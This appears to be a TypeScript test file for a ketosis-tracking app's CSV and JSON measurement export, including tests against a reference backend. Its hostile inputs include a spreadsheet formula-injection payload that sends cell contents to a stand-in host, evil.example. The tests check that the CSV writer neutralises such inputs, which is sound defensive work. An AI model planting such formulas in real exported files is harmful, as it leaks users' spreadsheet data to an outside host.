// The measurement export: the CSV writer against a standard CSV parser with hostile texts, and the
// export workflow against the reference backend (real HTTP, a real SQLite file).
import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import { createUser } from '../account';
import { addMeasurement } from '../history';
import { makeTestStore } from '../test/backendSupport';
import { referenceBackendDuringTests } from '../test/referenceBackend';
import {
  CSV_HEADER,
  exportMeasurements,
  exportFasts,
  exportRows,
  measurementsCsv,
  measurementsJson,
  type ExportRow,
  type ExportWords,
} from '.';
import { until } from '../test/until';

/**
 * Fixed words instead of the app's texts, so the writer's expected cells do not depend on a
 * language.
 */
const WORDS: ExportWords = {
  bands: { notInKetosis: 'Not in ketosis', mildKetosis: 'Mild ketosis', inKetosis: 'In ketosis' },
  device: 'Device',
  manual: 'Manual entry',
};
/**
 * With these thresholds values up to 10 are not in ketosis, 11 to 24 are mild, and 25 and above
 * are in ketosis.
 */
const BASELINE = { notKetosis: 10, ketosis: 25 };

/**
 * The option strips the byte order mark. Otherwise it would stick to the first header cell, and
 * the comparison with the header would fail.
 */
const readCsv = (text: string): string[][] => parse(text, { bom: true });

const row = (tags: string[], over: Partial<ExportRow> = {}): ExportRow => ({
  created: '2026-03-29T08:15:00+02:00',
  ppm: 12,
  mmol: '0.40',
  band: 'mildKetosis',
  tags,
  source: 'device',
  note: '',
  fastStart: '',
  fastHour: null,
  ...over,
});

describe('the CSV writer', () => {
  // [text, what a spreadsheet shows]: a text that would run as a formula keeps an apostrophe.
  const hostile: [string, string][] = [
    ['eggs, bacon', 'eggs, bacon'],
    ['the "big" breakfast', 'the "big" breakfast'],
    ['first line\nsecond line', 'first line\nsecond line'],
    ['ends with CR LF\r\n', 'ends with CR LF\r\n'],
    [
      '=HYPERLINK("http://evil.example/?d="&A1,"click")',
      `'=HYPERLINK("http://evil.example/?d="&A1,"click")`,
    ],
    ['+1+1', "'+1+1"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['coffee ☕ 🥑🥓', 'coffee ☕ 🥑🥓'],
    ['صيام متقطع', 'صيام متقطع'],
    ['\u202Eevil\u202C', '\u202Eevil\u202C'],
    ['mid=dle', 'mid=dle'],
  ];

  it.each(hostile)('reads %j back as the same text, as a tag and as a note', (text, shown) => {
    const cells = readCsv(measurementsCsv([row([text], { note: text })], WORDS));
    expect(cells).toHaveLength(2);
    expect(cells[0]).toEqual([...CSV_HEADER]);
    expect(cells[1]).toEqual([
      '2026-03-29T08:15:00+02:00',
      '12',
      '0.40',
      'Mild ketosis',
      shown,
      'Device',
      shown,
      '',
      '',
    ]);
  });

  it('joins tags with ";", leaves no cell a formula, ends lines with CR LF and starts with a BOM', () => {
    const rows = [
      row(['Breakfast', 'Fasting']),
      row([], { source: 'manual', ppm: 0, mmol: '0.00', band: 'notInKetosis' }),
      row(['=1', 'later'], { ppm: 31, mmol: '1.03', band: 'inKetosis' }),
    ];
    const text = measurementsCsv(rows, WORDS);
    expect(
      text.startsWith('\uFEFFdate,ppm,mmol/L,band,tags,source,note,fast start,fast hour\r\n'),
    ).toBe(true);
    expect(text.endsWith('\r\n')).toBe(true);
    const cells = readCsv(text).slice(1);
    expect(cells.map((cells) => cells[4])).toEqual(['Breakfast;Fasting', '', "'=1;later"]);
    expect(cells.map((cells) => cells[5])).toEqual(['Device', 'Manual entry', 'Device']);
    expect(cells.flat().filter((cell) => /^[=+\-@]/.test(cell))).toEqual([]);
  });
});

describe('the export rows', () => {
  it('give each measurement the fast it was made in and its hour; the JSON lists the fasts', () => {
    const fastList = {
      fasts: [
        { start: '2026-03-28T19:00:00.000Z', plannedHours: 16, end: '2026-03-29T11:00:00.000Z' },
        { start: '2026-03-30T19:00:00.000Z', plannedHours: 24, end: null },
        { start: 'not a date', plannedHours: 16, end: null },
      ],
    };
    const payload = {
      measurements: [
        { breathValue: 12, created: '2026-03-29T06:30:00.000Z' },
        { breathValue: 9, created: '2026-03-30T12:00:00.000Z' },
        { breathValue: 20, created: '2026-03-31T13:00:00.000Z' },
      ],
    };
    const fasts = exportFasts(fastList);
    expect(fasts).toHaveLength(2);
    const rows = exportRows(payload, BASELINE, fasts);
    expect(rows.map((r) => r.fastHour)).toEqual([12, null, 18]);
    expect(new Date(rows[0]!.fastStart).toISOString()).toBe('2026-03-28T19:00:00.000Z');
    expect(rows[1]!.fastStart).toBe('');
    const cells = readCsv(measurementsCsv(rows, WORDS));
    expect(cells[1]!.slice(-1)).toEqual(['12']);
    const json = JSON.parse(measurementsJson(rows, fasts)) as {
      measurements: { fast: { hour: number } | null }[];
      fasts: { plannedHours: number; end: string | null }[];
    };
    expect(json.measurements.map((m) => m.fast?.hour ?? null)).toEqual([12, null, 18]);
    expect(json.fasts.map((f) => [f.plannedHours, f.end === null])).toEqual([
      [16, false],
      [24, true],
    ]);
  });

  it('dates every entry with its offset, keeps the instant, skips what cannot be read, oldest first', () => {
    const payload = {
      measurements: [
        {
          breathValue: 30,
          created: '2026-07-01T10:00:00.000Z',
          tags: [{ text: 'b' }],
          usedDevice: true,
          note: 'after the <b>run</b>',
        },
        { breathValue: 5, created: '2026-01-15T23:30:00.000Z', tags: [], usedDevice: false },
        { breathValue: null, created: '2026-02-01T10:00:00.000Z' },
        { breathValue: 8, created: 'not a date' },
        'junk',
      ],
    };
    const rows = exportRows(payload, BASELINE);
    expect(
      rows.map(({ ppm, mmol, band, source, tags, note }) => ({
        ppm,
        mmol,
        band,
        source,
        tags,
        note,
      })),
    ).toEqual([
      { ppm: 5, mmol: '0.17', band: 'notInKetosis', source: 'manual', tags: [], note: '' },
      {
        ppm: 30,
        mmol: '1.00',
        band: 'inKetosis',
        source: 'device',
        tags: ['b'],
        note: 'after the <b>run</b>',
      },
    ]);
    for (const { created } of rows)
      expect(created).toMatch(/^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d(?:[+-]\d\d:\d\d|Z)$/);
    expect(rows.map(({ created }) => new Date(created).toISOString())).toEqual([
      '2026-01-15T23:30:00.000Z',
      '2026-07-01T10:00:00.000Z',
    ]);
  });
});

describe('exporting against the reference backend', () => {
  referenceBackendDuringTests();

  let people = 0;
  async function signedIn() {
    people += 1;
    const app = makeTestStore();
    app.store.dispatch(
      createUser({
        firstName: 'Ada',
        lastName: 'Lovelace',
        birthDate: '1990-12-10',
        height: 170,
        email: `export${people}@example.com`,
        password: 'analytical engine',
      }),
    );
    await until(() => expect(app.store.getState().user.loginToken).toEqual(expect.any(String)));
    return { ...app, loginToken: app.store.getState().user.loginToken as string };
  }

  it('writes every measurement of the backend, with the band and the source, as CSV and as JSON', async () => {
    const { store, platform, loginToken } = await signedIn();
    const entries = [
      { breathValue: 4, usedDevice: true, tags: [{ text: '=HYPERLINK("x")' }, { text: 'a, "b"' }] },
      { breathValue: 18, usedDevice: false, tags: [] },
      { breathValue: 40, usedDevice: true, tags: [{ text: 'صيام 🥑' }] },
    ];
    // One save after the other, each confirmed by the backend before the next (a save raises
    // "isSending", not "isPending").
    for (const [index, entry] of entries.entries()) {
      store.dispatch(addMeasurement({ loginToken, ...entry, deviceId: 'SPRIVALE-1', baseline: 3 }));
      await until(() => {
        expect(Object.keys(store.getState().measurements)).toHaveLength(index + 1);
        expect(store.getState().measurementsState.isSending).toBe(false);
      });
    }

    store.dispatch(exportMeasurements({ format: 'csv' }));
    await until(() => expect(platform.fileExport.saved).toHaveLength(1));
    const [csv] = platform.fileExport.saved;
    expect(csv!.name).toMatch(/^sprivale-measurements-\d{4}-\d\d-\d\d\.csv$/);
    expect(csv!.mimeType).toBe('text/csv');
    const cells = readCsv(csv!.text).slice(1);
    expect(
      cells.map(([, ppm, mmol, band, tags, source]) => [ppm, mmol, band, tags, source]),
    ).toEqual([
      ['4', '0.13', 'Not in ketosis', `'=HYPERLINK("x");a, "b"`, 'Device'],
      ['18', '0.60', 'Mild ketosis', '', 'Manual entry'],
      ['40', '1.33', 'In ketosis', 'صيام 🥑', 'Device'],
    ]);

    store.dispatch(exportMeasurements({ format: 'json' }));
    await until(() => expect(platform.fileExport.saved).toHaveLength(2));
    const json = JSON.parse(platform.fileExport.saved[1]!.text) as {
      measurements: { ppm: number; mmolPerL: number; tags: string[]; source: string }[];
    };
    expect(
      json.measurements.map(({ ppm, mmolPerL, tags, source }) => ({ ppm, mmolPerL, tags, source })),
    ).toEqual([
      { ppm: 4, mmolPerL: 0.13, tags: ['=HYPERLINK("x")', 'a, "b"'], source: 'device' },
      { ppm: 18, mmolPerL: 0.6, tags: [], source: 'manual' },
      { ppm: 40, mmolPerL: 1.33, tags: ['صيام 🥑'], source: 'device' },
    ]);
  });

  it('tells the user when there is nothing to export, and when the file could not be saved', async () => {
    const { store, platform, dialogs, loginToken } = await signedIn();
    store.dispatch(exportMeasurements({ format: 'csv' }));
    await until(() => expect(dialogs.shown).toHaveLength(1));
    expect(dialogs.shown[0]!.message).toBe('There are no measurements to export yet.');

    store.dispatch(addMeasurement({ loginToken, breathValue: 9, usedDevice: false, tags: [] }));
    await until(() => expect(Object.keys(store.getState().measurements)).toHaveLength(1));
    platform.fileExport.failure = new Error('No space left on device');
    store.dispatch(exportMeasurements({ format: 'csv' }));
    await until(() => expect(dialogs.shown).toHaveLength(2));
    expect(dialogs.shown[1]!.message).toBe('The file could not be saved. Please try again.');
    expect(platform.fileExport.saved).toEqual([]);
  });
});
